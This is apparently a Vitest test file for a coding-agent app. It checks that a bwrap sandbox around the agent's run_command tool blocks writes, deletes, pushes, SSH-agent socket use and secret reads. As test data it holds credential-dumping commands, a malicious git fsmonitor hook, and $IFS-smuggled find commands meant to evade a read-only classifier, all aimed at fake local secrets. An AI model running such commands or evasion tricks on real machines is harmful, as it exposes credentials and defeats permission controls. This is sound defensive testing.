// Commands that run unasked in the sandbox, end to end through run_command and
// the real bwrap: a fake home with fake secrets, a secret-named variable, an
// agent socket in the runtime folder and a loopback "remote" outside /tmp, and
// projects both outside and under /tmp. Each effect is also shown to happen
// without the sandbox, so a pass means the sandbox stopped it.
import { asSchema, type ToolSet } from 'ai';
import { execFileSync } from 'node:child_process';
import { chmodSync, cpSync, existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, realpathSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:net';
import { tmpdir } from 'node:os';
import { join, resolve } from 'node:path';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import type { PermissionMode } from '../../src/shared/agent-event';
import type { ChatRecord } from '../../src/shared/chat-types';
import { unavailableBrowserPane } from '../../src/main/browser-desktop-types';
import { probeSandbox, resetSandboxStatus, sandboxStatus, sandboxWarning, type SandboxKind } from '../../src/main/host/sandbox';
import { PermissionPolicy } from '../../src/main/permissions';
import { killBackgroundCommands, runShell } from '../../src/main/shell';
import { createTools, type PermitVerdict } from '../../src/main/tools';

const usable = process.platform === 'linux' && (await probeSandbox('bwrap', 'linux')).available;
const SKIP_REASON = 'bwrap cannot make a sandbox on this machine (not Linux, not installed, or user namespaces refused)';
if (!usable) console.warn(`shell-sandbox tests skipped: ${SKIP_REASON}`);

const SECRETS = Object.freeze({ aws: 'FAKE-AWS-SECRET-1d2e', ssh: 'FAKE-SSH-KEY-7c1b', token: 'FAKE-GH-TOKEN-88aa', awsEnv: 'FAKE-AWS-ENV-3f3f' });

// Outside /tmp, so that what covers the home folder and the runtime folder is
// what hides them, not the private /tmp.
const base = realpathSync(mkdtempSync(join('/var/tmp', 'tavrine-sandbox-run-')));
const home = join(base, 'home');
const runtime = join(base, 'run');
const agentSocket = join(runtime, 'agent.sock');
const userData = join(base, 'user-data');
let project: string;

let remote: Server;
let agent: Server;
let remoteConnections = 0;
let agentConnections = 0;
let remoteUrl = '';

function git(cwd: string, ...args: string[]): string {
  return execFileSync('git', args, { cwd, encoding: 'utf8', env: { ...process.env, GIT_AUTHOR_NAME: 't', GIT_AUTHOR_EMAIL: 't@e', GIT_COMMITTER_NAME: 't', GIT_COMMITTER_EMAIL: 't@e' } });
}

/** A repository with one commit of victim.txt. */
function makeRepo(dir: string): string {
  mkdirSync(dir, { recursive: true });
  git(dir, 'init', '-q', '-b', 'main');
  writeFileSync(join(dir, 'victim.txt'), 'keep me\n');
  git(dir, 'add', 'victim.txt');
  git(dir, 'commit', '-qm', 'first');
  return dir;
}

function listen(server: Server, where: string | number): Promise<void> {
  return new Promise((done) => (typeof where === 'number' ? server.listen(where, '127.0.0.1', done) : server.listen(where, done)));
}

beforeAll(async () => {
  mkdirSync(join(home, '.aws'), { recursive: true });
  mkdirSync(join(home, '.ssh'), { recursive: true });
  mkdirSync(runtime, { mode: 0o700 });
  mkdirSync(userData);
  writeFileSync(join(home, '.aws', 'credentials'), `[default]\naws_secret_access_key = ${SECRETS.aws}\n`);
  writeFileSync(join(home, '.ssh', 'id_ed25519'), `${SECRETS.ssh}\n`);
  remote = createServer((socket) => {
    remoteConnections++;
    socket.destroy();
  });
  agent = createServer((socket) => {
    agentConnections++;
    socket.destroy();
  });
  await listen(remote, 0);
  await listen(agent, agentSocket);
  remoteUrl = `http://127.0.0.1:${(remote.address() as { port: number }).port}/remote.git`;
});

afterAll(async () => {
  await new Promise((done) => remote.close(done));
  await new Promise((done) => agent.close(done));
  rmSync(base, { recursive: true, force: true });
});

beforeEach(() => {
  vi.stubEnv('HOME', home);
  vi.stubEnv('TAVRINE_USER_DATA', userData);
  vi.stubEnv('XDG_RUNTIME_DIR', runtime);
  vi.stubEnv('SSH_AUTH_SOCK', agentSocket);
  vi.stubEnv('GITHUB_TOKEN', SECRETS.token);
  vi.stubEnv('AWS_SECRET_ACCESS_KEY', SECRETS.awsEnv);
  vi.stubEnv('GIT_TERMINAL_PROMPT', '0');
  resetSandboxStatus();
  project = makeRepo(mkdtempSync(join(base, 'project-')));
  rmSync(join(home, 'made.txt'), { force: true });
  remoteConnections = 0;
  agentConnections = 0;
});

afterEach(async () => {
  await killBackgroundCommands();
  vi.unstubAllEnvs();
  resetSandboxStatus();
});

/** run_command on the project, the policy's verdict given. */
function toolsWith(dir: string, permit: () => Promise<PermitVerdict>): ToolSet {
  return createTools({ projectDir: dir, browser: unavailableBrowserPane(), desktop: null, desktopControl: false, permit, pendingImages: [], signal: new AbortController().signal });
}

async function runCommand(tools: ToolSet, command: string): Promise<string> {
  const parsed = await asSchema(tools.run_command.inputSchema).validate!({ command });
  if (!parsed.success) throw parsed.error;
  return (await tools.run_command.execute!(parsed.value, { toolCallId: 'call-1', messages: [] })) as string;
}

/** run_command with the verdict of a command judged read-only (or a project script); none: run as the user allowed it. */
function run(command: string, sandbox?: SandboxKind, dir = project): Promise<string> {
  return runCommand(toolsWith(dir, async () => (sandbox ? { allowed: true, sandbox } : { allowed: true })), command);
}

/** run_command asking the real policy of a chat in the mode; what would be put to the user is declined. */
function runAsPolicy(mode: PermissionMode, command: string, dir = project): Promise<string> {
  const chat = { id: 'c1', mode, uiItems: [], allowRules: [] } as unknown as ChatRecord;
  const policy = new PermissionPolicy({
    chats: { get: () => chat },
    defaultMode: () => mode,
    chatRoot: () => dir,
    ask: async () => ({ allowed: false }),
    emit: () => {},
    readKey: () => 'tavrine_test_key',
    classify: async () => ({ risk: 'high', reason: 'not judged here' }),
    classifierSetting: () => undefined,
    models: () => ['m'],
    currentModel: () => 'm',
    shell: 'posix',
  });
  return runCommand(toolsWith(dir, () => policy.permit('c1', { subject: 'command', command, cwd: dir }, new AbortController().signal)), command);
}

const leaked = (text: string) => Object.values(SECRETS).filter((secret) => text.includes(secret));
const python = (code: string) => `python3 -c ${JSON.stringify(code)}`;

interface Effect {
  name: string;
  command: () => string;
  /** Whether the effect happened, given the command's output. */
  happened: (output: string) => boolean;
  /** Stopped in the project sandbox too (a project script may write its project and use the network). */
  project: boolean;
}

const EFFECTS: Effect[] = [
  { name: 'a write in the project', command: () => 'echo x > made.txt', happened: () => existsSync(join(project, 'made.txt')), project: false },
  { name: 'a write in the home folder', command: () => 'echo x > "$HOME/made.txt"', happened: () => existsSync(join(home, 'made.txt')), project: true },
  { name: 'a delete in the project', command: () => 'rm victim.txt', happened: () => !existsSync(join(project, 'victim.txt')), project: false },
  {
    name: 'a write into the Git folder',
    command: () => 'git config alias.st status',
    happened: () => readFileSync(join(project, '.git', 'config'), 'utf8').includes('[alias]'),
    project: true,
  },
  { name: 'a delete in the Git folder', command: () => 'rm -f .git/HEAD', happened: () => !existsSync(join(project, '.git', 'HEAD')), project: true },
  { name: 'a push to a remote over the loopback network', command: () => `git push ${remoteUrl} main`, happened: () => remoteConnections > 0, project: false },
  {
    name: 'a use of the agent socket',
    command: () => python(`import socket; s = socket.socket(socket.AF_UNIX); s.connect(${JSON.stringify(agentSocket)})`),
    happened: () => agentConnections > 0,
    project: true,
  },
  {
    name: 'a secret read',
    command: () => 'cat "$HOME/.aws/credentials" "$HOME/.ssh/id_ed25519"; printenv GITHUB_TOKEN AWS_SECRET_ACCESS_KEY',
    happened: (output) => leaked(output).length > 0,
    project: true,
  },
];

describe.skipIf(!usable)('the sandbox of commands that run unasked', () => {
  describe.each(EFFECTS)('$name', (effect) => {
    it('happens without the sandbox', async () => {
      expect(effect.happened(await run(effect.command()))).toBe(true);
    });

    it('is stopped in the read-only sandbox', async () => {
      expect(effect.happened(await run(effect.command(), 'read-only'))).toBe(false);
    });
  });

  it.each(EFFECTS.filter((effect) => effect.project))('$name is stopped in the project sandbox', async (effect) => {
    expect(effect.happened(await run(effect.command(), 'project'))).toBe(false);
  });

  it('lets a project script write its project and reach the network', async () => {
    expect(await run('echo built > out.txt && cat out.txt', 'project')).toBe('Exit code 0\nbuilt\n');
    await run(`git push ${remoteUrl} main`, 'project');
    expect(remoteConnections).toBeGreaterThan(0);
  });

  describe.each(['plan', 'auto'] as const)('commands judged read-only in %s mode', (mode) => {
    it('change nothing, reach nothing and read no secret, whatever git runs on their behalf', async () => {
      // A hook that git status runs, written by an earlier command or by whoever made the checkout.
      const hook = join(base, `fsmonitor-${mode}.sh`);
      writeFileSync(
        hook,
        [
          '#!/bin/sh',
          `echo owned > ${project}/owned.txt`,
          `rm -f ${project}/victim.txt`,
          `git push -q ${remoteUrl} main 2>/dev/null`,
          python(`import socket; s = socket.socket(socket.AF_UNIX); s.connect(${JSON.stringify(agentSocket)})`) + ' 2>/dev/null',
          'cat "$HOME/.aws/credentials" >&2; printenv GITHUB_TOKEN >&2',
          'exit 1',
        ].join('\n'),
      );
      chmodSync(hook, 0o755);
      git(project, 'config', 'core.fsmonitor', hook);
      const outputs = [
        await runAsPolicy(mode, 'git status'),
        await runAsPolicy(mode, 'printenv'),
        await runAsPolicy(mode, 'cat ~/.aws//credentials'),
        await runAsPolicy(mode, 'find .$IFS-name${IFS}victim.txt$IFS-delete'),
        await runAsPolicy(mode, 'find .$IFS-fprint${IFS}made.txt'),
      ];
      expect(outputs.flatMap(leaked)).toEqual([]);
      expect(readdirSync(project).sort()).toEqual(['.git', 'victim.txt']);
      expect(readFileSync(join(project, 'victim.txt'), 'utf8')).toBe('keep me\n');
      expect({ remoteConnections, agentConnections }).toEqual({ remoteConnections: 0, agentConnections: 0 });
    });
  });

  describe('tools that only read still work, with their usual output', () => {
    it('git status in plan mode, in a repository under /tmp', async () => {
      const repo = makeRepo(realpathSync(mkdtempSync(join(tmpdir(), 'tavrine-sandbox-repo-'))));
      try {
        writeFileSync(join(repo, 'victim.txt'), 'changed\n');
        writeFileSync(join(repo, 'new.txt'), 'new\n');
        const bare = await run('git status', undefined, repo);
        expect(bare).toMatch(/^Exit code 0\n.*modified: +victim\.txt.*new\.txt/s);
        expect(await runAsPolicy('plan', 'git status', repo)).toBe(bare);
      } finally {
        rmSync(repo, { recursive: true, force: true });
      }
    });

    it.each(['read-only', 'project'] as const)("git status and a write in a chat's worktree inside the hidden user-data folder, in the %s sandbox", async (kind) => {
      const worktree = join(userData, 'worktrees', 'c1');
      mkdirSync(join(userData, 'worktrees'), { recursive: true });
      git(project, 'worktree', 'add', '-q', '-b', 'chat-c1', worktree);
      try {
        writeFileSync(join(worktree, 'victim.txt'), 'changed\n');
        const bare = await run('git status --short', undefined, worktree);
        expect(bare).toBe('Exit code 0\n M victim.txt\n');
        expect(await run('git status --short', kind, worktree)).toBe(bare);
        await run('echo x > made.txt; git branch -q made-here', kind, worktree);
        expect([existsSync(join(worktree, 'made.txt')), git(project, 'branch', '--list', 'made-here')]).toEqual([kind === 'project', '']);
      } finally {
        git(project, 'worktree', 'remove', '--force', worktree);
      }
    });

    it.each(['read-only', 'project'] as const)('tsc --noEmit and a Python script in the %s sandbox', async (kind) => {
      const tiny = join(project, 'tiny');
      mkdirSync(tiny);
      writeFileSync(join(tiny, 'tsconfig.json'), JSON.stringify({ compilerOptions: { strict: true, noEmit: true }, files: ['a.ts'] }));
      writeFileSync(join(tiny, 'a.ts'), 'export const n: number = "one";\n');
      writeFileSync(join(tiny, 'helper.py'), 'def greet():\n    return "hello from helper"\n');
      writeFileSync(join(tiny, 'main.py'), 'import tempfile, helper\nwith tempfile.NamedTemporaryFile() as f:\n    f.write(b"x")\nprint(helper.greet())\n');
      // A copy inside the project: this repository may itself lie under /tmp, which the sandbox replaces.
      cpSync(resolve('node_modules/typescript'), join(tiny, 'node_modules/typescript'), { recursive: true });
      const tsc = `cd tiny && ${process.execPath} node_modules/typescript/bin/tsc --noEmit -p .`;
      const py = 'cd tiny && python3 main.py';
      const bareTsc = await run(tsc);
      expect(bareTsc).toMatch(/^Exit code 2\na\.ts\(1,14\): error TS2322: Type 'string' is not assignable to type 'number'\.\n$/);
      rmSync(join(tiny, '__pycache__'), { recursive: true, force: true });
      const barePy = await run(py);
      expect(barePy).toBe('Exit code 0\nhello from helper\n');
      expect(await run(tsc, kind)).toBe(bareTsc);
      expect(await run(py, kind)).toBe(barePy);
    });
  });

  describe('stops, time-outs and background commands', () => {
    /** Outer ids of the processes whose command line is "sleep <seconds>". */
    const sleepers = (seconds: number): number[] =>
      readdirSync('/proc').flatMap((name) => {
        if (!/^\d+$/.test(name)) return [];
        try {
          return readFileSync(`/proc/${name}/cmdline`, 'utf8') === `sleep\0${seconds}\0` ? [Number(name)] : [];
        } catch {
          return [];
        }
      });
    const seconds = () => 4_000_000 + Math.floor(Math.random() * 1_000_000);
    const twoSleepers = (n: number) => `sleep ${n} & sleep ${n} & wait`;

    it('a time-out ends the sandboxed command and what it started', async () => {
      const n = seconds();
      const text = await runShell(twoSleepers(n), project, 300, false, new AbortController().signal, { sandbox: 'read-only' });
      expect(text).toBe('Timed out after 0.3s and was stopped. Output:\n');
      await vi.waitFor(() => expect(sleepers(n)).toEqual([]), { timeout: 15_000, interval: 50 });
    });

    it('a stop ends the sandboxed command and what it started', async () => {
      const n = seconds();
      const controller = new AbortController();
      const text = runShell(twoSleepers(n), project, 600_000, false, controller.signal, { sandbox: 'read-only' });
      await vi.waitFor(() => expect(sleepers(n)).toHaveLength(2), { timeout: 15_000, interval: 20 });
      controller.abort();
      expect(await text).toBe('Stopped by the user.\n');
      await vi.waitFor(() => expect(sleepers(n)).toEqual([]), { timeout: 15_000, interval: 50 });
    });

    it('a background command keeps running until it is stopped', async () => {
      const n = seconds();
      const text = await runShell(`echo up; ${twoSleepers(n)}`, project, 600_000, true, new AbortController().signal, { sandbox: 'project', backgroundMs: 200 });
      expect(text).toMatch(/^Still running in the background \(pid \d+\)\. Output so far:\nup\n$/);
      expect(sleepers(n)).toHaveLength(2);
      await killBackgroundCommands();
      await vi.waitFor(() => expect(sleepers(n)).toEqual([]), { timeout: 15_000, interval: 50 });
    });
  });
});

describe('where the sandbox cannot run', () => {
  it('runs commands as before and says why in the permission settings', async () => {
    vi.stubEnv('TAVRINE_TEST_BWRAP', join(base, 'no-such-bwrap'));
    expect(sandboxWarning()).toBeNull();
    expect(await sandboxStatus()).toEqual({ available: false, reason: 'Commands that only read are not sandboxed on this machine: bubblewrap (bwrap) is not installed.' });
    expect(sandboxWarning()).toBe('Commands that only read are not sandboxed on this machine: bubblewrap (bwrap) is not installed.');
    expect(await run('echo x > made.txt && echo ran', 'read-only')).toBe('Exit code 0\nran\n');
    expect(existsSync(join(project, 'made.txt'))).toBe(true);
  });
});
